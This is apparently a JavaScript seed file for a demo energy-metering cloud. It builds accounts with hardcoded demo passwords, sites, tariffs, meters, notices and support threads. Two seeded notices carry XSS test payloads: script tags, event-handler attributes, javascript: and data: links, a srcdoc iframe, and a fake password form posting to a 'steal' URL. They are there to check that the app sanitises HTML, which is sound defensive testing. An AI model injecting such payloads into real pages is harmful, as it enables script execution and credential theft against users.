// Seeded state of the demo cloud. createSeed() builds a fresh copy; writes change that copy for
// as long as the server runs, and a reset builds it again. Dates are relative to "today" in each
// site's time zone, so the demo always looks current.

import { scryptSync, randomBytes, timingSafeEqual } from 'node:crypto'
import { PNG } from 'pngjs'
import { demoSettings } from '../settings.mjs'
import { addDays, todayIn } from './clock.mjs'
import { prng } from './series.mjs'

/**
 * @typedef {object} SiteModel
 * @property {string} timeZone IANA zone the site's days are counted in
 * @property {number} [solarKw] monitored PV peak power
 * @property {number} [hiddenSolarKw] PV behind the grid meter, not monitored
 * @property {number} baseLoadW
 * @property {number} [specialLoadW]
 * @property {boolean} [workshop]
 * @property {{ capacityKwh: number, maxW: number }} [battery]
 * @property {boolean} [hideSoc] the battery reports no state of charge
 * @property {'multi' | 'list' | 'meters'} powerLine
 */

// Passwords of the seeded accounts. They exist only in this stand-in; the demo account's comes
// from the shared demo settings.
export const seededPasswords = {
  [demoSettings.demoUsername]: demoSettings.demoPassword,
  anna: 'anna-sunny-2026',
  installer: 'install-korvalt-7',
  newcomer: 'newcomer-2026',
}

/**
 * A fresh salt for each call gives equal passwords different hashes, so a hash can only be
 * compared through checkPassword with its stored salt. The length of 32 bytes must match the one
 * used there.
 */
export function hashPassword(password) {
  const salt = randomBytes(16)
  return { salt, hash: scryptSync(String(password), salt, 32) }
}

/**
 * Hashes the given password with the stored salt and compares the results. A missing record gives
 * false, and a missing password is hashed as an empty string. timingSafeEqual throws when the
 * lengths differ, so both scrypt calls must ask for the same 32 bytes.
 */
export function checkPassword(stored, password) {
  if (!stored) return false
  const hash = scryptSync(String(password ?? ''), stored.salt, 32)
  return timingSafeEqual(hash, stored.hash)
}

/**
 * Registration and user settings accept only these keys; the names are plain labels and nothing
 * here computes with their offsets. Seeded sites are not bound to the list: Europe/Vienna and
 * Europe/Lisbon are used below but have no entry.
 */
export const timeZoneList = [
  { key: 'Europe/Berlin', name: '(UTC+01:00) Amsterdam, Berlin, Bern, Rome, Stockholm, Vienna' },
  { key: 'Europe/London', name: '(UTC+00:00) Dublin, Edinburgh, Lisbon, London' },
  { key: 'Europe/Paris', name: '(UTC+01:00) Brussels, Copenhagen, Madrid, Paris' },
  { key: 'Europe/Prague', name: '(UTC+01:00) Belgrade, Bratislava, Budapest, Ljubljana, Prague' },
  { key: 'Europe/Athens', name: '(UTC+02:00) Athens, Bucharest' },
  { key: 'America/Sao_Paulo', name: '(UTC-03:00) Brasilia' },
  { key: 'America/New_York', name: '(UTC-05:00) Eastern Time (US & Canada)' },
  { key: 'Asia/Bangkok', name: '(UTC+07:00) Bangkok, Hanoi, Jakarta' },
  { key: 'Asia/Shanghai', name: '(UTC+08:00) Beijing, Chongqing, Hong Kong, Urumqi' },
  { key: 'Australia/Sydney', name: '(UTC+10:00) Canberra, Melbourne, Sydney' },
]

/**
 * A place points here through CountryId; the seeded ones use 49, 43 and 351. Removing or
 * renumbering one of those would leave a place without its country.
 */
export const countries = [
  { id: 49, name: 'Germany', hasSeason: false },
  { id: 43, name: 'Austria', hasSeason: false },
  { id: 39, name: 'Italy', hasSeason: true },
  { id: 34, name: 'Spain', hasSeason: true },
  { id: 351, name: 'Portugal', hasSeason: false },
  { id: 31, name: 'Netherlands', hasSeason: false },
  { id: 420, name: 'Czechia', hasSeason: false },
  { id: 55, name: 'Brazil', hasSeason: true },
  { id: 66, name: 'Thailand', hasSeason: false },
  { id: 61, name: 'Australia', hasSeason: true },
]

/**
 * The ids are the values of a place's PriceType. Below, site 101 uses 1 with price steps in
 * FlexiblePriceConfigJson, and site 102 uses 2 with the T2 and T0 prices and hours.
 */
export const priceTypeList = [
  { id: 0, name: 'Single price' },
  { id: 1, name: 'Tiered price' },
  { id: 2, name: 'Time of use' },
  { id: 3, name: 'Advanced time of use' },
]

/**
 * The code is the currency sign itself, and places store it as such in DZPriceUnit.
 */
export const priceUnitList = [
  { code: '€', name: 'Euro (€)' },
  { code: '$', name: 'US Dollar ($)' },
  { code: '£', name: 'Pound (£)' },
  { code: 'R$', name: 'Real (R$)' },
  { code: 'Kč', name: 'Koruna (Kč)' },
  { code: '฿', name: 'Baht (฿)' },
]

/** A place record as the editor expects it, with the defaults of a new place. */
export function placeTemplate() {
  // A new object is built on every call, so no two places share the empty lists in it and a change
  // to one cannot leak into another. Id 0 is a placeholder that seeded places override with their
  // own.
  return {
    Id: 0, Name: '', TimeZone: '', TimeZoneName: '', CountryId: '', HasSeason: false,
    Province: '', City: '', Address: '', Position: '', Description: '', SortNo: '',
    PriceType: 0, DZPrice: 0.3, FlexiblePriceConfig: '[]', FlexiblePriceConfigJson: [],
    T2Price: 0, T2Area: '[]', T2AreaJson: [], T0Price: 0, T0Area: '[]', T0AreaJson: [],
    BasicFeeType: -1, BasicFee: 0, FeedinPriceType: 0, FeedinPrice: 0.08,
    FeedinFlexiblePriceConfig: '[]', FeedinFlexiblePriceConfigJson: [],
    FeedinTOUConfig: '[]', FeedinTOUConfigJson: [], DZPriceUnit: '€', BillStartDay: 1,
  }
}

/**
 * Given fields win over the defaults. The merge is shallow, so a list such as T2AreaJson replaces
 * the default list as a whole.
 */
const plainPlace = (fields) => ({ ...placeTemplate(), ...fields })

// A small picture for the seeded feedback attachments.
function squarePng(r, g, b) {
  const png = new PNG({ width: 48, height: 48 })
  for (let y = 0; y < 48; y++) {
    for (let x = 0; x < 48; x++) {
      // Each pixel takes four bytes, red, green, blue and alpha, and the shift by 2 multiplies by
      // 4. For x = 1 and y = 2 the pixel number is 97 and its red byte sits at 388.
      const i = (48 * y + x) << 2
      // The frame is three pixels wide on every side: 0 to 2 and 45 to 47. It gets the dark grey
      // 40, 40, 40 instead of the given colour.
      const edge = x < 3 || y < 3 || x > 44 || y > 44
      png.data[i] = edge ? 40 : r
      png.data[i + 1] = edge ? 40 : g
      png.data[i + 2] = edge ? 40 : b
      // Full alpha makes the pixel opaque.
      png.data[i + 3] = 255
    }
  }
  return PNG.sync.write(png)
}

/**
 * Hour and minute are padded to two digits because the lists sort these stamps as text: 9 and 5
 * give "09:05:00". Without the padding, "9:05" would sort after "10:00". No zone conversion takes
 * place.
 */
const hhmm = (day, h, m) => `${day} ${String(h).padStart(2, '0')}:${String(m).padStart(2, '0')}:00`

/** Serial numbers that exist in the maker's stock: single phase KV1S..., three phase KV3P.... */
export const SN_PATTERN = /^KV(1S|3P)[0-9A-F]{8}(_1)?$/

/**
 * Each call creates its own maps, lists and records, so states built by two calls share nothing
 * that a handler could change. Passing now fixes the day that the relative dates are counted from.
 */
export function createSeed(now = new Date()) {
  // The Berlin day is the base for all notice and feedback dates and for the start years, also for
  // accounts whose sites lie in other zones.
  const today = todayIn('Europe/Berlin', now)
  const year = Number(today.slice(0, 4))
  const users = new Map()
  // Users are keyed by lower-case name, which is how login and registration look them up. The
  // password is found by the exact spelling, though: a name without an entry in seededPasswords
  // would get the hash of the word "undefined".
  const addUser = (UserName, fields) => {
    users.set(UserName.toLowerCase(), {
      UserName, FullName: '', Tel: '', Email: '', TimeZoneInfoId: 'Europe/Berlin', Description: '',
      password: hashPassword(seededPasswords[UserName]), ...fields,
    })
  }
  addUser(demoSettings.demoUsername, { FullName: 'Demo User', Email: demoSettings.demoUsername, Tel: '+49 30 1234567', Description: 'Shared demo account' })
  addUser('anna', { FullName: 'Anna Berger', Email: 'anna@example.test', Tel: '+43 1 5550123', TimeZoneInfoId: 'Europe/Berlin' })
  addUser('installer', { FullName: 'Rui Costa', Email: 'installer@example.test', Tel: '+351 21 5550199', TimeZoneInfoId: 'Europe/London', Description: 'Installer account with customer sites' })
  addUser('newcomer', { FullName: 'Nia Newcomer', Email: 'newcomer@example.test' })

  const sites = new Map()
  // hasMeters has to remain a function that is called later. The meters map is declared further
  // down, so reading it while the sites are being added would throw a ReferenceError.
  const addSite = (site) => {
    const prices = site.prices
    // a place measures nothing while it has no meter (the meters are added below)
    const hasMeters = () => [...meters.values()].some((m) => m.GatewayId === site.id)
    sites.set(site.id, { ...site, prices, hasMeters })
  }
  // The tariff is held twice: prices has plain numbers, place has the record for the editor. Here
  // 0.31 and 0.081 occur in both, and nothing in this function links them, so a change to one
  // needs the same change in the other.
  addSite({
    id: 101, owner: demoSettings.demoUsername, type: 2, solarEnabled: true, startDay: `${year - 3}-04-12`,
    model: { timeZone: 'Europe/Berlin', solarKw: 6.2, baseLoadW: 320, battery: { capacityKwh: 10, maxW: 3000 }, specialLoadW: 0, powerLine: 'multi' },
    prices: { standard: 0.31, peak: 0.31, offPeak: 0.31, feedIn: 0.081 },
    monthTarget: 300,
    place: plainPlace({
      Id: 101, Name: 'Sunny Ridge House', TimeZone: '1', TimeZoneName: '(GMT +01:00) Amsterdam,Berlin,Bern,Rome,Stockholm,Vienna',
      CountryId: 49, Province: 'Brandenburg', City: 'Potsdam', Address: 'Am Sonnenhang 12', Position: '13.0645,52.3906',
      Description: 'Roof PV with home battery', SortNo: '1', PriceType: 1, DZPrice: 0.31,
      FlexiblePriceConfigJson: [{ Min: 200, Price: 0.36 }, { Min: 400, Price: 0.42 }],
      BasicFeeType: 1, BasicFee: 12.5, FeedinPriceType: 0, FeedinPrice: 0.081, DZPriceUnit: '€', BillStartDay: 1,
    }),
  })
  // The three prices 0.28, 0.39 and 0.19 reappear in place as DZPrice, T2Price and T0Price. The T0
  // period runs from 22:00 to 06:00, so its end is smaller than its start and it crosses midnight.
  // The 2.5 kW of PV here has no meter of its own below.
  addSite({
    id: 102, owner: demoSettings.demoUsername, type: 1, solarEnabled: false, startDay: `${year - 2}-09-01`,
    model: { timeZone: 'Europe/Berlin', hiddenSolarKw: 2.5, baseLoadW: 450, specialLoadW: 1200, workshop: true, powerLine: 'list' },
    prices: { standard: 0.28, peak: 0.39, offPeak: 0.19, feedIn: 0.07 },
    monthTarget: 900,
    place: plainPlace({
      Id: 102, Name: 'Workshop Lindenweg', TimeZone: '1', TimeZoneName: '(GMT +01:00) Amsterdam,Berlin,Bern,Rome,Stockholm,Vienna',
      CountryId: 49, Province: 'Berlin', City: 'Berlin', Address: 'Lindenweg 4', Position: '13.4050,52.5200',
      SortNo: '2', PriceType: 2, DZPrice: 0.28, T2Price: 0.39, T2AreaJson: [{ start: '17:00', end: '21:00' }],
      T0Price: 0.19, T0AreaJson: [{ start: '22:00', end: '06:00' }], BasicFeeType: 0, BasicFee: 0.4,
      FeedinPriceType: 2, FeedinPrice: 0.07, FeedinTOUConfigJson: [{ price: 0.05, start: '11:00', end: '15:00' }],
      DZPriceUnit: '€', BillStartDay: 15,
    }),
  })
  // The zone of the site is independent of its owner's: anna's account is set to Europe/Berlin,
  // while this site counts its days in Europe/Vienna.
  addSite({
    id: 201, owner: 'anna', type: 1, solarEnabled: false, startDay: `${year - 1}-02-20`,
    model: { timeZone: 'Europe/Vienna', baseLoadW: 210, specialLoadW: 600, powerLine: 'meters' },
    prices: { standard: 0.26, peak: 0.26, offPeak: 0.26, feedIn: 0 },
    monthTarget: 250,
    noForecast: true,
    place: plainPlace({
      Id: 201, Name: 'Flat Mariahilf', TimeZone: '1', TimeZoneName: '(GMT +01:00) Amsterdam,Berlin,Bern,Rome,Stockholm,Vienna',
      CountryId: 43, City: 'Wien', Address: 'Mariahilfer Straße 88', Position: '16.3500,48.1960', DZPrice: 0.26, DZPriceUnit: '€',
    }),
  })
  // Being offline is recorded in two places, in the model here and as online: false on meter 3001.
  // Neither follows from the other, so they have to be changed together.
  addSite({
    id: 301, owner: 'installer', type: 2, solarEnabled: true, startDay: `${year - 4}-06-05`,
    // its only meter is offline: nothing has come in since its last reading
    model: { timeZone: 'Europe/Lisbon', solarKw: 9.5, baseLoadW: 380, battery: { capacityKwh: 13.5, maxW: 5000 }, hideSoc: true, powerLine: 'multi', offline: true },
    prices: { standard: 0.22, peak: 0.22, offPeak: 0.22, feedIn: 0.06 },
    monthTarget: 350,
    flatTiers: true,
    place: plainPlace({
      Id: 301, Name: 'Quinta do Sol', TimeZone: '0', TimeZoneName: '(GMT) Greenwich Mean Time,Dublin,Edinburgh,London,Lisbon',
      CountryId: 351, City: 'Sintra', Address: 'Rua do Sol 3', Position: '-9.3817,38.8029', PriceType: 1, DZPrice: 0.22,
      FeedinPrice: 0.06, DZPriceUnit: '€',
    }),
  })
  // No meter below names 302 as its GatewayId, so hasMeters() returns false for it and lists of
  // its meters are empty. Adding one would take away the only seeded site in that condition.
  addSite({
    id: 302, owner: 'installer', type: 1, solarEnabled: false, startDay: `${year}-01-10`,
    model: { timeZone: 'Europe/Lisbon', baseLoadW: 150, powerLine: 'list' },
    prices: { standard: 0.2, peak: 0.2, offPeak: 0.2, feedIn: 0 },
    monthTarget: 100,
    place: plainPlace({ Id: 302, Name: 'Old Barn (no meters yet)', TimeZone: '0', TimeZoneName: '(GMT) Coordinated Universal Time', CountryId: 351, DZPriceUnit: '€' }),
  })

  const meters = new Map()
  // Values given for a meter override the three defaults. Ids are not checked for duplicates: a
  // repeated Id would replace the earlier meter without a word.
  const addMeter = (m) => meters.set(m.Id, { Remark: '', SortNo: '', online: true, ...m })
  // phaseUseTypes holds one entry for each phase, three for the KV3P meters and one for the KV1S
  // meters, with values from 1 to 4. Registration demands the same range from new meters.
  // GatewayId must be the id of a site added above.
  addMeter({ Id: 1001, GatewayId: 101, SN: 'KV3P20A1B2C3_1', Name: 'Grid Connection', Type: '3', role: 'grid', phaseUseTypes: [1, 1, 1] })
  addMeter({ Id: 1002, GatewayId: 101, SN: 'KV1S20D4E5F6', Name: 'PV Inverter', Type: '1', role: 'pv', phaseUseTypes: [2] })
  addMeter({ Id: 1003, GatewayId: 101, SN: 'KV1S20778899', Name: 'Battery Storage', Type: '1', role: 'battery', phaseUseTypes: [4] })
  addMeter({ Id: 1004, GatewayId: 102, SN: 'KV3P21ABCDEF_1', Name: 'Main Supply', Type: '3', role: 'grid', phaseUseTypes: [1, 1, 1] })
  addMeter({ Id: 1005, GatewayId: 102, SN: 'KV1S21556677', Name: 'Heat Pump', Type: '1', role: 'special', phaseUseTypes: [3], upperKeys: true })
  addMeter({ Id: 2001, GatewayId: 201, SN: 'KV1S22000111', Name: 'Flat Meter', Type: '1', role: 'grid', phaseUseTypes: [1] })
  addMeter({ Id: 2002, GatewayId: 201, SN: 'KV1S22000222', Name: 'Kitchen', Type: '1', role: 'special', phaseUseTypes: [3], Remark: 'Oven and dishwasher' })
  addMeter({ Id: 3001, GatewayId: 301, SN: 'KV3P23000AAA_1', Name: 'Client Grid', Type: '3', role: 'grid', phaseUseTypes: [1, 2, 1], online: false })

  // notices: one type with more than a page of 20
  const notices = []
  let noticeId = 500
  const addNotice = (owner, type, daysAgo, title, content, read) => {
    // The id is raised first and then spreads the times over the day, hours 9 to 16 and minutes 0
    // to 59. The first notice gets id 501, so the hour is 9 + 5 and the minute 3507 % 60 = 27,
    // which gives 14:27:00.
    notices.push({ id: ++noticeId, owner, type, title, time: hhmm(addDays(today, -daysAgo), 9 + (noticeId % 8), (noticeId * 7) % 60), content, readStatus: read })
  }
  const demo = demoSettings.demoUsername
  // The content depends on other seeded records: the picture must exist in files as
  // notice/firmware.png, and the last link needs feedback 9002 to belong to this same account.
  addNotice(demo, 'product', 1, 'Firmware 2.4 for WiFi meters',
    '<p>Firmware <b>2.4</b> brings faster uploads and a steadier WiFi link.</p>'
    + '<img src="/uploads/notice/firmware.png" onerror="alert(\'img\')" alt="firmware">'
    + '<script>alert("script")</script>'
    + '<p>Details on <a href="https://example.invalid/firmware">our web site</a>.</p>'
    + '<p>Your question was answered: <a href="#/edit/feedback/9002">#/edit/feedback/9002</a></p>', false)
  addNotice(demo, 'product', 6, 'New three-phase meter KV3P', '<p>The <b>KV3P</b> measures each phase separately.</p><ul><li>WiFi and LAN</li><li>DIN rail</li></ul>', false)
  addNotice(demo, 'product', 40, 'App update', '<p>The app now shows battery state of charge.</p>', true)
  const offers = ['Spring offer', 'Battery bundle', 'Installer week', 'Free shipping', 'Referral bonus']
  // 23 entries fill one page of 20 and leave three for a second. They run from #23, two days old,
  // back to #1, 90 days old, and only the newest three are unread. The discount cycles through 5,
  // 10, 15 and 20 %.
  for (let i = 0; i < 23; i++) {
    addNotice(demo, 'promotion', 2 + i * 4, `${offers[i % offers.length]} #${23 - i}`, `<p>Promotion number ${23 - i}: save <b>${5 + (i % 4) * 5} %</b> on accessories.</p>`, i >= 3)
  }
  // Four reports a week apart: the first is one day old, unread and states 40.0 kWh, the last is
  // 22 days old, read and states 50.5 kWh.
  for (let i = 0; i < 4; i++) {
    addNotice(demo, 'autosend', 1 + i * 7, `Weekly energy report ${i + 1}`, `<p>Your place used <b>${(40 + i * 3.5).toFixed(1)} kWh</b> last week.</p>`, i > 0)
  }
  addNotice('anna', 'product', 3, 'Welcome to KORVALT', '<p>Thank you for registering your meter.</p>', false)
  addNotice('anna', 'autosend', 8, 'Monthly report', '<p>Your consumption fell by <b>4 %</b>.</p>', true)
  // hostile content, as a compromised cloud could send it: nothing of it may run in the app
  addNotice('anna', 'product', 1, 'Security notice',
    '<p>Please read <b>carefully</b>.</p>'
    + '<script>window.__xss = "script"</script>'
    + '<img src="/uploads/notice/firmware.png" alt="shield" id="Capacitor" usemap="#offer" onerror="window.__xss = \'img\'" onload="window.__xss = \'load\'">'
    + '<map name="offer"><area shape="rect" coords="0,0,8,8" href="/evil" alt="corner"><area shape="default" href="http://127.0.0.1:9/offer" alt="offer"></map>'
    + '<svg onload="window.__xss = \'svg\'"><script>window.__xss = "svg script"</script></svg>'
    + '<iframe srcdoc="<script>parent.__xss = 1</script>"></iframe>'
    + '<form action="https://example.invalid/steal"><input name="password" placeholder="password"><button>Send</button></form>'
    + '<p style="background: url(javascript:window.__xss=1); width: expression(alert(1))" onclick="window.__xss = \'click\'">Styled text</p>'
    + '<p><a href="javascript:window.__xss = \'link\'">Script link</a> <a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Data link</a></p>'
    + '<details open ontoggle="window.__xss = \'toggle\'"><summary>More</summary>x</details>', false)
  addNotice('installer', 'product', 2, 'Installer portal', '<p>New commissioning checklist available.</p>', false)

  // feedback threads; attachments are served by this server under /uploads/
  const files = new Map()
  // Keys leave out the /uploads/ prefix that attachments and notice pictures put in front. A
  // renamed key therefore needs the same change in the paths that refer to it.
  files.set('feedback/wiring.png', { mimeType: 'image/png', data: squarePng(80, 150, 220) })
  files.set('feedback/display.png', { mimeType: 'image/png', data: squarePng(230, 160, 60) })
  files.set('notice/firmware.png', { mimeType: 'image/png', data: squarePng(90, 190, 120) })
  const feedback = []
  // In every reply one of agentName and userName is null, which tells support's answers from the
  // user's own. The thread's time repeats that of its first reply.
  feedback.push({
    id: 9001, owner: demo, type: 'bug', title: 'Meter goes offline at night', time: hhmm(addDays(today, -12), 21, 14), status: 1, email: '',
    replies: [
      { id: 1, agentName: null, userName: demo, time: hhmm(addDays(today, -12), 21, 14), content: '<p>The grid meter shows offline every night around 2:00.</p>', attachments: ['/uploads/feedback/wiring.png'] },
      { id: 2, agentName: 'Support: Lena', userName: null, time: hhmm(addDays(today, -11), 9, 2), content: '<p>Thanks! Please check the <b>WiFi signal</b> near the meter. <a href="https://example.invalid/help/wifi">Guide</a></p>', attachments: [] },
    ],
  })
  // Status 2 means that replyfeedback turns down further replies to this thread. The first notice
  // above links to it by its id.
  feedback.push({
    id: 9002, owner: demo, type: 'suggest', title: 'Show SOC in the widget', time: hhmm(addDays(today, -30), 10, 40), status: 2, email: demo,
    replies: [
      { id: 1, agentName: null, userName: demo, time: hhmm(addDays(today, -30), 10, 40), content: '<p>Could the overview show the battery charge?</p>', attachments: [] },
      { id: 2, agentName: 'Support: Tom', userName: null, time: hhmm(addDays(today, -29), 8, 15), content: '<p>Done in the latest release.</p>', attachments: ['/uploads/feedback/display.png'] },
    ],
  })
  feedback.push({
    id: 9003, owner: demo, type: 'demand', title: 'Export to CSV', time: hhmm(addDays(today, -3), 16, 5), status: 0, email: '',
    replies: [{ id: 1, agentName: null, userName: demo, time: hhmm(addDays(today, -3), 16, 5), content: '<p>Please add a CSV export of the reports.</p>', attachments: [] }],
  })
  // 22 threads take the installer's list past one page of 20. They run from ticket 22, dated today
  // at 11:00, to ticket 1, 21 days ago at 11:21, and the status cycles through 0, 1 and 2.
  for (let i = 0; i < 22; i++) {
    feedback.push({
      id: 9100 + i, owner: 'installer', type: 'bug', title: `Customer ticket ${22 - i}`, time: hhmm(addDays(today, -i), 11, i), status: i % 3, email: '',
      replies: [{ id: 1, agentName: null, userName: 'installer', time: hhmm(addDays(today, -i), 11, i), content: `<p>Ticket body ${22 - i}</p>`, attachments: [] }],
    })
  }

  // The counters in nextId start above the highest seeded ids, which are 302 for sites, 3001 for
  // meters and 9121 for feedback. New records would overwrite or shadow seeded ones otherwise, so
  // a seeded id added later must stay below its counter.
  return {
    users, sites, meters, notices, feedback, files,
    stockPhases: new Map(), // SN -> phase use types set before registration
    virtualSns: [],
    outbox: [], // e-mails the cloud would have sent (verification codes, password resets)
    emailCodes: new Map(),
    localeOverrides: new Map([['en', { webapp_lang: 'en', cloud_only_key: 'not in any table' }]]),
    nextId: { site: 400, meter: 4000, feedback: 9500, virtual: 1 },
    rand: prng(20260101),
  }
}
